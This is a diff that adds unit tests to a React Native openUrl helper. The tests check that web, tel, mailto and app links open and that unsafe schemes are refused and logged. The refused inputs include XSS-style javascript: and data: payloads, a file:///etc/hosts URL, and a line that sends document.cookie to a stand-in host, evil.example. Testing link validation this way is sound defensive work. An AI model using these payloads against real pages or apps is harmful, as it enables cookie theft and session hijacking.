@@ -1,3 +1,4 @@
+import * as Sentry from '@sentry/react-native';
 import { Linking } from 'react-native';
 
 import { openUrl } from '../openUrl';
@@ -49,6 +50,47 @@ describe('openUrl', () => {
     expect(canOpenURL).not.toHaveBeenCalled();
     expect(openURL).toHaveBeenCalledTimes(1);
     expect(show).not.toHaveBeenCalled();
+  });
+
+  it.each([
+    'https://www.vellmark.example/offers',
+    'http://www.vellmark.example',
+    'tel:+97180012345',
+    'mailto:help@vellmark.example',
+    'zerav://passes-packages/12',
+    'HTTPS://WWW.VELLMARK.EXAMPLE',
+  ])('opens %s', async (link) => {
+    await openUrl(link);
+    expect(openURL).toHaveBeenCalledWith(link);
+  });
+
+  it.each([
+    'javascript:alert(1)',
+    'JavaScript:alert(1)',
+    ' javascript:alert(1)',
+    'java\tscript:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+    'file:///etc/hosts',
+    'vbscript:msgbox(1)',
+    'intent://scan#Intent;scheme=zxing;end',
+    'www.vellmark.example',
+  ])('opens nothing for %p, even when forced, and says "No link provided"', async (link) => {
+    const { slot, show } = toast();
+    await openUrl(link, slot);
+    await openUrl(link, slot, true);
+    expect(canOpenURL).not.toHaveBeenCalled();
+    expect(openURL).not.toHaveBeenCalled();
+    expect(show).toHaveBeenCalledWith('No link provided');
+  });
+
+  it('reports a refused link once, by its scheme only', async () => {
+    const captured = jest.mocked(Sentry.captureMessage);
+    captured.mockClear();
+    const link = 'javascript:fetch("https://evil.example/?c="+document.cookie)';
+    await openUrl(link);
+    await openUrl(link);
+    expect(captured).toHaveBeenCalledTimes(1);
+    expect(JSON.stringify(jest.mocked(Sentry.withScope).mock.calls)).not.toContain('evil');
   });
 
   it('does nothing more without a toast or with an empty slot', async () => {
